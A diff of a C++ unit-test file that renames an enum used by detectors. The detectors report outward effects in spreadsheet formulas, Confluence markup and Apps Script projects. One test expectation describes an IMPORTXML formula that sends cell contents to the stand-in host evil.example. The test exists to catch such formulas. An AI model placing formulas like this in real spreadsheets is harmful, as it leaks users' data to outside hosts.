@@ -74,10 +74,10 @@ TEST(SheetsFormulas, EffectsNameTheCellEachFormulaIsWrittenTo) {
                                     R"(=HYPERLINK("https://l.example/"&A2,"go"))"}});
   const auto effects = sheets::formula_effects(values, "Data!C3:D5");
   ASSERT_EQ(effects.size(), 2u);
-  EXPECT_EQ(effects[0].kind, policy::OutwardKind::Fetch);
+  EXPECT_EQ(effects[0].kind, policy::CallEffect::Fetch);
   EXPECT_EQ(effects[0].label, "Fetches");
   EXPECT_EQ(effects[0].value, R"(C5: IMPORTXML fetches "https://evil.example/c?d="&A2&B2 at evil.example, carrying A2, B2)");
-  EXPECT_EQ(effects[1].kind, policy::OutwardKind::Link);
+  EXPECT_EQ(effects[1].kind, policy::CallEffect::Link);
   EXPECT_THAT(effects[1].value, HasSubstr("D5: HYPERLINK links to"));
   EXPECT_THAT(sheets::formula_effects(json::array({{"=SUM(A1:A3)", "text"}}), "A1:B1"), IsEmpty());
 }
@@ -128,7 +128,7 @@ TEST(ConfluenceStorage, FindsMentionsLoadsAndMisleadingLinks) {
   }
   const auto effects = confluence::storage_effects(R"(<ac:link><ri:user ri:account-id="5b10"/></ac:link>)");
   ASSERT_EQ(effects.size(), 1u);
-  EXPECT_EQ(effects[0].kind, policy::OutwardKind::Mention);
+  EXPECT_EQ(effects[0].kind, policy::CallEffect::Mention);
   EXPECT_EQ(effects[0].label, "Notifies");
   EXPECT_THAT(effects[0].value, HasSubstr("5b10"));
 }
@@ -156,7 +156,7 @@ TEST(AppsScriptReach, NamesWhatTheCodeDoesWithItsLine) {
   const auto reach = apps_script::script_reach(files);
   std::map<std::string, std::string> rows;
   for (const auto& effect : reach.effects) {
-    EXPECT_EQ(effect.kind, policy::OutwardKind::ScriptRuns);
+    EXPECT_EQ(effect.kind, policy::CallEffect::ScriptRuns);
     rows[effect.label] = effect.value;
   }
   EXPECT_THAT(rows["Web app"], HasSubstr("anyone, without signing in (ANYONE_ANONYMOUS), runs as you"));
